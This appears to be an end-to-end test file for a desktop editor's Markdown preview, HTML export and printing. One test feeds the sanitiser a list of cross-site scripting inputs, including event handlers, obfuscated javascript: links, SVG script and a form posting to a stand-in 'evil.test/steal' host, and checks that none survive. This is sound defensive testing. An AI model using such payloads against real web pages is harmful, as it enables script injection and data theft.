// The Markdown preview and export end to end: the sandboxed preview frame in place of the
// editor, hostile documents through the sanitiser, the export through the save dialog
// (and its failures), and printing, which shows the preview alone and whole.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdirSync, readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import { waitFor, type AppWindowHandle, type PageBox } from '../../harness/harness.js';
import { EDITOR_WAIT_MS, withApp, type Corvalt } from '../../harness/corvalt.js';
import { projectFolder } from '../../harness/folders.js';
import { pdfText } from '../../harness/pdf.js';

const EXPORT_DONE = 'Erfolgreich als HTML exportiert!';
// Letter paper less the default margins of 0.4 inch, in CSS pixels: the printable height of one page.
const PRINTED_PAGE_HEIGHT_PX = (11 - 0.8) * 96;

/** A project of `files` and the paths of all of them, in that order. */
function project(files: Record<string, string>): [string, ...string[]] {
  const root = projectFolder(files);
  return [root, ...Object.keys(files).map((name) => join(root, name))];
}

const preview = {
  /** Chooses View › Markdown preview, which turns the preview on or off. */
  async toggle({ menu }: Corvalt): Promise<void> {
    await menu.choose('View', 'Markdown preview');
  },
  async turnOn(corvalt: Corvalt): Promise<void> {
    await preview.toggle(corvalt);
    await corvalt.win.waitFor('mdActive === true');
  },
  shown(win: AppWindowHandle): Promise<boolean> {
    return win.evaluate(`document.getElementById('mdPreview').style.display !== 'none' && document.getElementById('editor').style.display === 'none'`);
  },
  /** The sanitised content the frame was given, read back through an inert parse. */
  content(win: AppWindowHandle): Promise<string> {
    return win.evaluate(`(() => {
      const frame = document.querySelector('#mdPreview .md-frame');
      if (!frame) return null;
      const parsed = new DOMParser().parseFromString(frame.srcdoc, 'text/html');
      return parsed.querySelector('.md-content').innerHTML;
    })()`);
  },
  async waitForContent(win: AppWindowHandle, text: string): Promise<string> {
    await win.waitFor(`(document.querySelector('#mdPreview .md-frame')?.srcdoc ?? '').includes(${JSON.stringify(text)})`);
    return preview.content(win);
  },
};

/** Exports the active tab to `target` (null cancels the save dialog); the page boxes it showed meanwhile. */
async function exportTo({ app, win, page }: Corvalt, target: string | null): Promise<PageBox[]> {
  const before = (await page.boxes()).length;
  await app.answer('save', target);
  await win.evaluate('exportMdAsHtml()');
  return (await page.boxes()).slice(before);
}

describe('Markdown preview', () => {
  test('shows a Markdown tab rendered in place of the editor, in a frame that cannot reach the page, and re-renders each change', async () => {
    const [, doc, other, upper] = project({ 'doc.md': '# Title\n\nA [link](https://example.com/page) here.\n', 'other.txt': 'plain', 'UPPER.MD': '# Upper' }) as [string, string, string, string];
    await withApp({ launch: [doc, other, upper] }, async (corvalt) => {
      const { win, tabs } = corvalt;
      await tabs.activate(doc);
      await preview.turnOn(corvalt);
      assert.equal(await win.evaluate(`document.getElementById('btnMdPreview').classList.contains('on')`), true);
      const content = await preview.waitForContent(win, 'Title');
      assert.equal(await preview.shown(win), true);
      assert.match(content, /<h1[^>]*>Title<\/h1>/);
      // Links keep their target as a tooltip only: a click has nothing to follow.
      assert.match(content, /<a title="https:\/\/example\.com\/page">link<\/a>/);
      const isolation = await win.evaluate<{ sandbox: string; document: boolean; reach: string }>(`(() => {
        const frame = document.querySelector('#mdPreview .md-frame');
        let reach = 'reached';
        try { void frame.contentWindow.document.body; } catch (error) { reach = error.name; }
        return { sandbox: frame.getAttribute('sandbox'), document: frame.contentDocument !== null, reach };
      })()`);
      assert.deepEqual(isolation, { sandbox: 'allow-scripts', document: false, reach: 'SecurityError' });
      await win.waitFor(`parseInt(document.querySelector('#mdPreview .md-frame').style.height) > 0`);

      const before = await win.evaluate<string>('location.href');
      await win.click('#mdPreview .md-frame');
      assert.equal(await win.evaluate<string>('location.href'), before);

      await tabs.setText(doc, '# Changed\n\nby the chat');
      assert.match(await preview.waitForContent(win, 'Changed'), /<h1[^>]*>Changed<\/h1>\s*<p>by the chat<\/p>/);

      await tabs.activate(other);
      assert.equal(await preview.shown(win), false, 'a text tab shows the editor');
      await tabs.activate(upper);
      assert.equal(await preview.shown(win), false, 'a capitalised extension is not previewed');
      await tabs.activate(doc);
      assert.equal(await preview.shown(win), true, 'back on the Markdown tab the preview returns');
      await preview.toggle(corvalt);
      assert.equal(await preview.shown(win), false);

      // The preview does not outlive its tab.
      await preview.toggle(corvalt);
      assert.equal(await preview.shown(win), true);
      await tabs.closeAll();
      await tabs.waitForCount(0);
      await win.waitFor(`document.getElementById('mdPreview').style.display === 'none'`);
    });
  });

  test('removes scripts, event handlers, javascript: links, styles and forms from the preview and the export', async () => {
    const hostile: Array<[name: string, markdown: string]> = [
      ['script element', '<script>window.hacked = 1</script>'],
      ['event handler on an image', '<img src="x" onerror="window.hacked = 1">'],
      ['event handlers on a block', '<div onclick="window.hacked = 1" onmouseover="x()">block</div>'],
      ['javascript: link in Markdown', '[click](javascript:window.hacked=1)'],
      ['javascript: link in HTML, mixed case', '<a href="JaVaScRiPt:window.hacked=1">raw</a>'],
      ['javascript: link with an entity', '<a href="java&#x09;script:window.hacked=1">entity</a>'],
      ['data: document link', '<a href="data:text/html,&lt;script&gt;1&lt;/script&gt;">data</a>'],
      ['script inside SVG', '<svg><script>window.hacked = 1</script><circle r="1"/></svg>'],
      ['MathML with a link', '<math><mi xlink:href="javascript:window.hacked=1">m</mi></math>'],
      ['style element', '<style>body { display: none }</style>'],
      ['form with fields', '<form action="https://evil.test/steal"><input name="a"><textarea></textarea><select><option>x</option></select><button>Go</button></form>'],
      ['frame and object', '<iframe src="https://evil.test"></iframe><object data="x"></object><embed src="x">'],
    ];
    const forbidden = /<script|<style|<form|<input|<button|<textarea|<select|<iframe|<object|<embed|<svg|<math|\son[a-z]+\s*=|javascript:|data:text\/html/i;
    const [root, document] = project({ 'hostile.md': '# start' }) as [string, string];
    await withApp({ launch: [document] }, async (corvalt) => {
      const { win, tabs } = corvalt;
      await preview.turnOn(corvalt);
      for (const [index, [name, markdown]] of hostile.entries()) {
        const marker = `kept-${index}`;
        await tabs.setText(document, `${marker}\n\n${markdown}\n`);
        const shown = await preview.waitForContent(win, marker);
        assert.doesNotMatch(shown, forbidden, `preview: ${name}`);

        const target = join(root, `hostile-${index}.html`);
        const boxes = await exportTo(corvalt, target);
        assert.deepEqual(boxes.map((box) => box.message), [EXPORT_DONE], `export: ${name}`);
        const body = readFileSync(target, 'utf8').split('<body>')[1]!;
        assert.ok(body.includes(marker), `export keeps the text: ${name}`);
        assert.doesNotMatch(body, forbidden, `export: ${name}`);
      }
      assert.equal(await win.evaluate('window.hacked === undefined'), true);
    });
  });
});

describe('Markdown export', () => {
  test('writes one stand-alone HTML file under the suggested name, with working links and the escaped tab name', async () => {
    const [root, notes, jerry] = project({ 'notes.md': '# Notes', 'Tom & "Jerry".MD': '# Heading\n\nSee [the site](https://example.com/).\n' }) as [string, string, string];
    await withApp({ launch: [notes, jerry] }, async (corvalt) => {
      const { app, win, tabs, page } = corvalt;
      // From the preview's toolbar.
      await tabs.activate(notes);
      await preview.turnOn(corvalt);
      await preview.waitForContent(win, 'Notes');
      await app.answer('save', join(root, 'notes.html'));
      await win.click('#mdPreview .md-toolbar .md-button');
      await waitFor(async () => (await page.boxes()).length > 0 || undefined, EDITOR_WAIT_MS, 'the export alert');
      assert.match(readFileSync(join(root, 'notes.html'), 'utf8'), /<h1[^>]*>Notes<\/h1>/);

      // A tab whose extension is in capitals is never previewed, but it can be exported.
      await tabs.activate(jerry);
      const target = join(root, 'out.html');
      assert.deepEqual((await exportTo(corvalt, target)).map((box) => box.message), [EXPORT_DONE]);
      const suggested = app.asked('save').map((request) => request.options.defaultPath);
      // Beside the exported file, not in the app's working folder.
      assert.deepEqual(suggested, [join(root, 'notes.html'), join(root, 'Tom & "Jerry".html')]);
      const written = readFileSync(target, 'utf8');
      assert.match(written, /^<!DOCTYPE html>\n<html lang="de">\n<head>\n<meta charset="utf-8">\n<title>Tom &amp; &quot;Jerry&quot;\.MD<\/title>/);
      assert.match(written, /<h1[^>]*>Heading<\/h1>/);
      assert.match(written, /<a href="https:\/\/example\.com\/">the site<\/a>/);
      assert.deepEqual((await page.boxes()).map((box) => box.message), [EXPORT_DONE, EXPORT_DONE]);
    });
  });

  test('a failed write is reported and not announced as saved; a cancelled dialog does nothing', async () => {
    const [root, notes] = project({ 'notes.md': '# Notes' }) as [string, string];
    await withApp({ launch: [notes] }, async (corvalt) => {
      await preview.turnOn(corvalt);
      await preview.waitForContent(corvalt.win, 'Notes');
      assert.deepEqual(await exportTo(corvalt, null), []);

      // A folder stands where the file should go: the write fails, even for root.
      const unwritable = join(root, 'taken.html');
      mkdirSync(unwritable);
      const boxes = await exportTo(corvalt, unwritable);
      assert.equal(boxes.length, 1);
      assert.match(boxes[0]!.message, /^HTML-Export fehlgeschlagen \/ HTML export failed: .+/);
      assert.equal(statSync(unwritable).isDirectory(), true);
    });
  });
});

describe('printing', () => {
  test('prints the preview alone, without its toolbar, and whole across pages', async () => {
    const paragraphs = Array.from({ length: 120 }, (_, index) => `Paragraph ${index} of a long document that wraps over more than one printed line.`);
    const [, long, side] = project({ 'long.md': `# Printed\n\n${paragraphs.join('\n\n')}\n\nFINAL-PARAGRAPH\n`, 'side.txt': 'EDITOR-ONLY-TEXT' }) as [string, string, string];
    await withApp({ launch: [side, long] }, async (corvalt) => {
      const { win } = corvalt;
      await preview.turnOn(corvalt);
      await win.waitFor(`parseInt(document.querySelector('#mdPreview .md-frame')?.style.getPropertyValue('--md-print-height') || '0') > 2000`);
      const printHeight = await win.evaluate<number>(`parseInt(document.querySelector('#mdPreview .md-frame').style.getPropertyValue('--md-print-height'))`);

      await win.protocol('Emulation.setEmulatedMedia', { media: 'print' });
      const shown = await win.evaluate<Record<string, string>>(`(() => {
        const display = (selector) => getComputedStyle(document.querySelector(selector)).display;
        return { topbar: display('.topbar'), tabs: display('#tabs'), editor: display('#editor'), sidebar: display('#sidebar'),
          status: display('#statusbar'), toolbar: display('#mdPreview .md-toolbar'), preview: display('#mdPreview') };
      })()`);
      assert.deepEqual(shown, { topbar: 'none', tabs: 'none', editor: 'none', sidebar: 'none', status: 'none', toolbar: 'none', preview: 'block' });
      await win.protocol('Emulation.setEmulatedMedia', { media: '' });

      const { data } = await win.protocol<{ data: string }>('Page.printToPDF', {});
      const pdf = Buffer.from(data, 'base64');
      const pages = (pdf.toString('latin1').match(/\/Type\s*\/Page[^s]/g) ?? []).length;
      const expected = Math.ceil(printHeight / PRINTED_PAGE_HEIGHT_PX);
      assert.ok(pages >= expected && pages <= expected + 1, `${pages} pages for a document ${printHeight} px tall`);
      const text = pdfText(pdf).replace(/\s+/g, '');
      assert.ok(text.includes('Printed') && text.includes('FINAL-PARAGRAPH'), 'the first and the last line are printed');
      for (const absent of ['ALSHTMLEXPORTIEREN', 'AlsHTMLexportieren', 'EDITOR-ONLY-TEXT', 'Terminal']) assert.ok(!text.includes(absent), absent);
    });
  });
});
